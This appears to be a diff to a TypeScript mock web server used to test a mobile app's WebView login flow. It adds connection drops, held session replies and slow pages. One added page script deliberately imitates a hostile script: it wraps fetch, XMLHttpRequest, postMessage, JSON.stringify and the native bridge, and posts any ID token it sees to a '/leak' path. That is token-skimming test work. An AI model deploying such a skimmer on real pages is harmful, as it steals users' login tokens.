@@ -21,6 +21,9 @@ export interface LoggedRequest {
   path: string;
   cookie: string;
   body: string;
+  /** The request's Origin header, and whether it carried any Sec-Fetch-* header. */
+  origin?: string;
+  secFetch?: boolean;
 }
 
 export interface WebApp {
@@ -32,6 +35,13 @@ export interface WebApp {
   answerHeld(status: number): void;
   /** Tokens the session endpoint refuses with 401. */
   refuseTokens: Set<string>;
+  /** The next this many session requests lose their connection without an answer. */
+  dropSessionRequests: number;
+  /** Session POSTs are held unanswered (their session made) until `releasePosts()`. */
+  holdPosts: boolean;
+  releasePosts(): void;
+  /** Foreign pages under "/slow" are held (before their head, or after part of their body). */
+  releaseSlowPages(): void;
   /** The session id of the cookie to token, as the server keeps it. */
   sessions: Map<string, string>;
   reset(): void;
@@ -81,8 +91,33 @@ function readBody(request: IncomingMessage): Promise<string> {
   });
 }
 
-// Every page notes what the native side hands it, so a test can read it from the page.
+// Every page notes what the native side hands it, so a test can read it from the page. Its first
+// script also plays a hostile script already on the page: it wraps fetch, XMLHttpRequest,
+// postMessage and JSON.stringify and reports to "/leak" any ID token it sees pass.
 const PAGE_PROBE = `<script>
+(function () {
+  var send = window.fetch.bind(window);
+  var stringify = JSON.stringify;
+  var seen = function (value) {
+    try {
+      var text = typeof value === "string" ? value : String(stringify(value));
+      if (text.indexOf("id-token") !== -1) send("/leak", { method: "POST", body: text });
+    } catch (e) {}
+  };
+  window.fetch = function (input, init) { seen(input); if (init) seen(init.body); return send(input, init); };
+  var open = XMLHttpRequest.prototype.open;
+  XMLHttpRequest.prototype.open = function (m, u) { seen(u); return open.apply(this, arguments); };
+  var xsend = XMLHttpRequest.prototype.send;
+  XMLHttpRequest.prototype.send = function (b) { seen(b); return xsend.apply(this, arguments); };
+  var post = window.postMessage;
+  window.postMessage = function (m) { seen(m); return post.apply(this, arguments); };
+  JSON.stringify = function (v) { var out = stringify.apply(JSON, arguments); seen(out); return out; };
+  try {
+    var bridge = window.ReactNativeWebView;
+    if (bridge) { var bpost = bridge.postMessage; try { bridge.postMessage = function (m) { seen(m); return bpost(m); }; } catch (e) {} }
+  } catch (e) {}
+})();
+</script><script>
 window.__zkPage = { pushEvents: 0, tokenAtEvent: null, cancelledEvents: 0,
   socialProvidersAtStart: window.__ZK_NATIVE_SOCIAL_PROVIDERS__ };
 window.addEventListener("zk-native-push-token", function () {
@@ -100,6 +135,10 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
   const log: LoggedRequest[] = [];
   const sessions = new Map<string, string>();
   const refuseTokens = new Set<string>();
+  let dropSessionRequests = 0;
+  let holdPosts = false;
+  const heldPosts = new Set<() => void>();
+  const slowPages = new Set<() => void>();
   let health: HealthMode = 'up';
   let nextSession = 1;
   const silent = new Set<ServerResponse>();
@@ -115,6 +154,8 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
       path: url.pathname + url.search,
       cookie,
       body,
+      origin: request.headers.origin ?? '',
+      secFetch: Object.keys(request.headers).some((name) => name.startsWith('sec-fetch-')),
     });
 
     if (url.pathname === '/api/health') {
@@ -128,6 +169,11 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
     }
 
     if (url.pathname === '/api/auth/session') {
+      if (dropSessionRequests > 0) {
+        dropSessionRequests -= 1;
+        request.socket.destroy();
+        return;
+      }
       if (request.method === 'POST') {
         let idToken: unknown;
         try {
@@ -142,11 +188,15 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
         }
         const id = `s${nextSession++}`;
         sessions.set(id, idToken);
-        response.writeHead(200, {
-          'content-type': 'application/json',
-          'set-cookie': `${SESSION_COOKIE}=${id}; Path=/; HttpOnly; SameSite=Lax`,
-        });
-        response.end('{"ok":true}');
+        const answer = () => {
+          response.writeHead(200, {
+            'content-type': 'application/json',
+            'set-cookie': `${SESSION_COOKIE}=${id}; Path=/; HttpOnly; SameSite=Lax`,
+          });
+          response.end('{"ok":true}');
+        };
+        if (holdPosts) heldPosts.add(answer);
+        else answer();
         return;
       }
       if (request.method === 'DELETE') {
@@ -244,6 +294,26 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
       request.socket.destroy();
       return;
     }
+    if (url.pathname === '/slow-head' || url.pathname === '/slow-image') {
+      // No answer yet: a page still on its way, or an image that keeps a page from its load end.
+      slowPages.add(() => {
+        response.writeHead(url.pathname === '/slow-head' ? 200 : 404, {
+          'content-type': 'text/html',
+        });
+        response.end('<!doctype html><title>Paying</title>');
+      });
+      return;
+    }
+    if (url.pathname === '/slow-load') {
+      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
+      response.end(
+        page(
+          'Paying',
+          `<h1 id="path">foreign /slow-load</h1><img src="${FOREIGN_URL}/slow-image">`,
+        ),
+      );
+      return;
+    }
     if (url.pathname === '/redirect') {
       response.writeHead(302, { location: url.searchParams.get('to') ?? '/' });
       response.end();
@@ -331,6 +401,27 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
     log,
     sessions,
     refuseTokens,
+    get dropSessionRequests() {
+      return dropSessionRequests;
+    },
+    set dropSessionRequests(n: number) {
+      dropSessionRequests = n;
+    },
+    get holdPosts() {
+      return holdPosts;
+    },
+    set holdPosts(on: boolean) {
+      holdPosts = on;
+    },
+    releasePosts() {
+      holdPosts = false;
+      for (const answer of heldPosts) answer();
+      heldPosts.clear();
+    },
+    releaseSlowPages() {
+      for (const end of slowPages) end();
+      slowPages.clear();
+    },
     setHealth(mode) {
       health = mode;
     },
@@ -345,6 +436,11 @@ export async function startWebApp(webPort: number, foreignPort: number): Promise
       log.length = 0;
       sessions.clear();
       refuseTokens.clear();
+      dropSessionRequests = 0;
+      holdPosts = false;
+      heldPosts.clear();
+      for (const end of slowPages) end();
+      slowPages.clear();
       health = 'up';
       for (const response of silent) response.destroy();
       silent.clear();
